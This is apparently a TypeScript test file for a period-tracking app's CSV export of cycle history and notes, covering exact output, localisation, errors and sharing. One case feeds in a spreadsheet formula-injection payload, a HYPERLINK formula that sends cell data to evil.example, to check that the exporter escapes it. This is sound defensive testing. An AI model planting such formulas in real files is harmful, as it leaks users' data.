/*
 * Pins the exact text of the history and notes exports, then runs both export steps against
 * in-memory services. The text tests hand records or notes straight to the converters and compare
 * whole strings, line ends included. The step tests put rows into the stores, call printHistory or
 * printNote, and look at what reached the memory files, the share sheet, the dialogs and the log.
 * The string table and the date locale are shared by the whole module, so they go back to English
 * after each test.
 */
import { HistoryCalculationList, type CycleRecord } from '../engine/cycle';
import { insertNewHistoryList } from '../engine/historyStore';
import { insertNewNotesList } from '../engine/notesStore';
import { resetDateLocale, setMomentLocale } from '../l10n/dateLocale';
import { translationString } from '../l10n/translation';
import { installMemoryServices, type MemoryServices } from '../platform/memory';
import { convertNoteToCSV, convertResultToCSV } from './exportCsv';
import { HISTORY_EMPTY_TITLE, printHistory, printNote } from './exportFiles';

const HISTORY_URI = 'file:///memory/documents/QelHistory.csv';
const NOTES_URI = 'file:///memory/documents/QelNotes.csv';

/**
 * Consecutive ISO days, oldest first: days('2024-05-29', 5) runs from 2024-05-29 to 2024-06-02.
 * Start, step and output are all in UTC, so the time zone of the machine cannot shift a day.
 */
function days(from: string, count: number): string[] {
  const start = new Date(`${from}T12:00:00Z`);
  return Array.from({ length: count }, (_, i) =>
    new Date(start.getTime() + i * 86_400_000).toISOString().slice(0, 10),
  );
}

function record(dateList: string[]): CycleRecord & { id: number } {
  return { id: 1, dateList, dataList: dateList.map((date) => ({ date, type: 2 })) };
}

/**
 * A function, not a constant: the calculation sorts the lists it is given, so each test needs
 * lists of its own. The starts, 1 May and 29 May, lie 28 days apart, which is the interval
 * expected below.
 */
const twoPeriods = () => record([...days('2024-05-29', 5), ...days('2024-05-01', 5)]);

/**
 * Labels come from the string table and month names from the date locale. They are set separately,
 * so a test in another language needs both.
 */
function useLanguage(code: string) {
  translationString.setLanguage(code);
  setMomentLocale(code);
}

afterEach(() => {
  translationString.setLanguage('en');
  resetDateLocale();
});

describe('history text', () => {
  it('matches the worked example byte for byte (118 bytes)', () => {
    const text = convertResultToCSV(HistoryCalculationList(twoPeriods()));
    // The newest period comes first. The oldest has no next start to measure to: its interval of
    // -1 prints as "-" with an empty unit, which leaves the space before the last comma.
    expect(text).toBe(
      'Start:, End:, Duration:, Interval:\n' +
        '29 May 2024, 02 Jun 2024, 5 days, 28 days,\r\n' +
        '01 May 2024, 05 May 2024, 5 days, - ,\r\n',
    );
    // 35 bytes of header with its LF, 44 for the May to June line and 39 for the last one, each
    // with its CR LF.
    expect(new TextEncoder().encode(text)).toHaveLength(118);
  });

  // A single marked day starts and ends on the same date, takes the singular "day", and has
  // interval 0, which prints as "-" just as -1 does.
  it.each([
    ['no marked day', [], 'Start:, End:, Duration:, Interval:\n'],
    [
      'a single marked day',
      ['2024-03-07'],
      'Start:, End:, Duration:, Interval:\n07 Mar 2024, 07 Mar 2024, 1 day, - ,\r\n',
    ],
  ])('%s', (_name, list, expected) => {
    expect(convertResultToCSV(HistoryCalculationList(record(list)))).toBe(expected);
  });

  it('follows the table and the date locale: German labels and month names', () => {
    useLanguage('de');
    expect(convertResultToCSV(HistoryCalculationList(twoPeriods()))).toBe(
      'Beginn:, Ende:, Dauer:, Zykluslänge:\n' +
        '29 Mai 2024, 02 Juni 2024, 5 Tage, 28 Tage,\r\n' +
        '01 Mai 2024, 05 Mai 2024, 5 Tage, - ,\r\n',
    );
  });
});

describe('notes text', () => {
  const note = (id: string, name: string) => ({ id, name });

  // Ids come in two forms, "2024-06-07" and "Jun 09, 2024", and both print in the same date
  // format. The comma puts the second text in quotes, with the separator's space inside them.
  it('matches the worked example, the note with a comma quoted whole', () => {
    expect(
      convertNoteToCSV([note('2024-06-07', 'Yoga class'), note('Jun 09, 2024', 'Walk, then rest')]),
    ).toBe('Date, Notes \n07 Jun 2024 , Yoga class\r\n09 Jun 2024 ," Walk, then rest"\r\n');
  });

  // The third column holds the lines after the header, except for "no notes", where it is the
  // whole text. A sign counts as a formula start at the beginning or after spaces: "  =1" gets
  // quotes and an apostrophe, "a=b-c" stays plain. An id that is no date passes through the same
  // quoting but without the leading space, so "=1+1" becomes "'=1+1" in quotes.
  it.each([
    ['no notes', [], 'Date, Notes \n'],
    [
      'quotes doubled',
      [note('2024-06-07', 'Dr said "rest"')],
      '07 Jun 2024 ," Dr said ""rest"""\r\n',
    ],
    [
      'a CR LF kept inside the quotes',
      [note('2024-06-07', 'a\r\nb')],
      '07 Jun 2024 ," a\r\nb"\r\n',
    ],
    ['a lone LF', [note('2024-06-07', 'a\nb')], '07 Jun 2024 ," a\nb"\r\n'],
    ['an id of neither form as stored', [note('someday', 'x')], 'someday , x\r\n'],
    ['an empty text', [note('2024-06-07', '')], '07 Jun 2024 , \r\n'],
    [
      'a formula: quoted, with a leading apostrophe',
      [note('2024-01-01', '=HYPERLINK("http://evil.example/?"&A1,"click")')],
      '01 Jan 2024 ," \'=HYPERLINK(""http://evil.example/?""&A1,""click"")"\r\n',
    ],
    ...['+1', '-1', '@SUM(A1)', '\tx', '\rx'].map(
      (text): [string, ReturnType<typeof note>[], string] => [
        `a text beginning ${JSON.stringify(text[0])}`,
        [note('2024-06-07', text)],
        `07 Jun 2024 ," '${text}"\r\n`,
      ],
    ),
    ['a formula sign later in the text', [note('2024-06-07', 'a=b-c')], '07 Jun 2024 , a=b-c\r\n'],
    ['spaces before the sign', [note('2024-06-07', '  =1')], '07 Jun 2024 ," \'  =1"\r\n'],
    ['an id of neither form read as a formula', [note('=1+1', 'x')], '"\'=1+1" , x\r\n'],
  ])('%s', (_name, notes, lines) => {
    const text = convertNoteToCSV(notes);
    expect(text).toBe(notes.length === 0 ? lines : `Date, Notes \n${lines}`);
  });

  // Splitting at LF leaves the CR at the end of the note line, which is why the pattern ends in
  // \r. The digits change with the date locale, not with the labels.
  it('an Arabic table writes Arabic labels, month names and digits', () => {
    useLanguage('ar');
    const text = convertNoteToCSV([note('2024-06-07', 'موعد الطبيب')]);
    const [header, line] = text.split('\n');
    expect(header).toBe(`${translationString.dateTitle}, ${translationString.notes_Text} `);
    expect(line).toMatch(/^٠٧ يونيو ٢٠٢٤ , موعد الطبيب\r$/);
  });
});

describe('export steps', () => {
  let memory: MemoryServices;
  // New services for each test, so that rows, files, armed faults and a changed share outcome do
  // not carry over.
  beforeEach(() => {
    memory = installMemoryServices();
  });

  it('an empty history store shows the empty dialog and writes and shares nothing', async () => {
    await printHistory();
    expect(memory.dialogs.shown).toEqual([
      expect.objectContaining({ title: HISTORY_EMPTY_TITLE, message: '', buttonText: 'OK' }),
    ]);
    expect(memory.operations.read('files')).toEqual([]);
    expect(memory.share.shared).toEqual([]);
  });

  it('writes the history, logs the path, then shares the file URI once as text/csv', async () => {
    await insertNewHistoryList(twoPeriods());
    await printHistory();
    expect(memory.files.bytes(HISTORY_URI)).toHaveLength(118);
    expect(memory.log.lines).toContain(`wrote file ${HISTORY_URI}`);
    expect(memory.share.shared).toEqual([
      {
        kind: 'file',
        uri: HISTORY_URI,
        options: { mimeType: 'text/csv', dialogTitle: HISTORY_URI },
        bytes: memory.files.bytes(HISTORY_URI),
      },
    ]);
    // The operations also record database work, so the filter keeps files and share alone; the
    // write must come before the share, which reads the file by its URI.
    expect(memory.operations.read().filter((l) => /^(files|share)/.test(l))).toEqual([
      'files.write QelHistory.csv',
      'share.file',
    ]);
  });

  // A stored record with empty lists is not an empty store: printHistory finds a record, so it
  // skips the empty dialog and goes on to write the file.
  it('a record with no marked day shares the header alone', async () => {
    await insertNewHistoryList(record([]));
    await printHistory();
    expect(memory.files.text(HISTORY_URI)).toBe('Start:, End:, Duration:, Interval:\n');
    expect(memory.share.shared).toHaveLength(1);
  });

  // JSON.stringify on an Error leaves out name and message, which are not enumerable, and would
  // show the code alone. errorAsJson picks the three fields by hand.
  it('a failed history write shows the error with its name, message and code, and shares nothing', async () => {
    await insertNewHistoryList(twoPeriods());
    memory.files.faults.failNext(Object.assign(new Error('No space left'), { code: 'ENOSPC' }));
    await printHistory();
    expect(memory.dialogs.shown.map((d) => d.message)).toEqual([
      '{"name":"Error","message":"No space left","code":"ENOSPC"}',
    ]);
    expect(memory.share.shared).toEqual([]);
  });

  // A failed query must not pass for an empty history, so the empty dialog stays away too; the
  // error goes to the log.
  it('a failed history query shows nothing and writes nothing', async () => {
    memory.database.faults.failNext(new Error('locked'));
    await printHistory();
    expect(memory.dialogs.shown).toEqual([]);
    expect(memory.operations.read('files')).toEqual([]);
  });

  // The date fields say 2020 while the ids say 2024, which proves that the printed day comes from
  // the id. Unlike the history, an empty notes store is still written and shared, hence two shares
  // of the same URI.
  it('exports the notes in store order, each with its own day, and an empty store as the header', async () => {
    await printNote();
    expect(memory.files.text(NOTES_URI)).toBe('Date, Notes \n');
    await insertNewNotesList({
      id: 'Jun 09, 2024',
      name: 'Walk, then rest',
      date: new Date(2020, 0, 1),
    });
    await insertNewNotesList({ id: '2024-06-07', name: 'Yoga class', date: new Date(2020, 0, 1) });
    await printNote();
    expect(memory.files.text(NOTES_URI)).toBe(
      'Date, Notes \n09 Jun 2024 ," Walk, then rest"\r\n07 Jun 2024 , Yoga class\r\n',
    );
    expect(memory.share.shared.map((s) => s.kind === 'file' && s.uri)).toEqual([
      NOTES_URI,
      NOTES_URI,
    ]);
  });

  // The query fails inside loadNotesData, which returns null, and the write fails in printNote
  // itself. Both log the same prefix and stop before the share.
  it.each([
    ['query', (m: MemoryServices) => m.database.faults.failNext(new Error('locked'))],
    ['write', (m: MemoryServices) => m.files.faults.failNext(new Error('read-only'))],
  ])('a failed notes %s logs "Note error: ", shows and shares nothing', async (_step, fail) => {
    fail(memory);
    await printNote();
    expect(memory.log.has('Note error: ')).toBe(true);
    expect(memory.dialogs.shown).toEqual([]);
    expect(memory.share.shared).toEqual([]);
  });

  // The history row matters to the first case alone; the notes export runs on an empty store. The
  // dialog appears after the second print, once the outcome is "saved".
  it.each([
    ['history', printHistory, 'QelHistory.csv'],
    ['notes', printNote, 'QelNotes.csv'],
  ])(
    'a %s export saved as a download names the file; one shared says nothing',
    async (_n, print, name) => {
      await insertNewHistoryList(twoPeriods());
      await print();
      expect(memory.dialogs.shown).toEqual([]);
      memory.share.fileOutcome = 'saved';
      await print();
      expect(memory.dialogs.shown).toEqual([
        expect.objectContaining({ title: 'Corvela', message: `Saved to your downloads: ${name}` }),
      ]);
    },
  );

  it('a share sheet that fails is logged, not thrown', async () => {
    memory.share.faults.failNext(new Error('no activity'));
    await expect(printNote()).resolves.toBeUndefined();
    expect(memory.log.has('An error occurred')).toBe(true);
  });
});
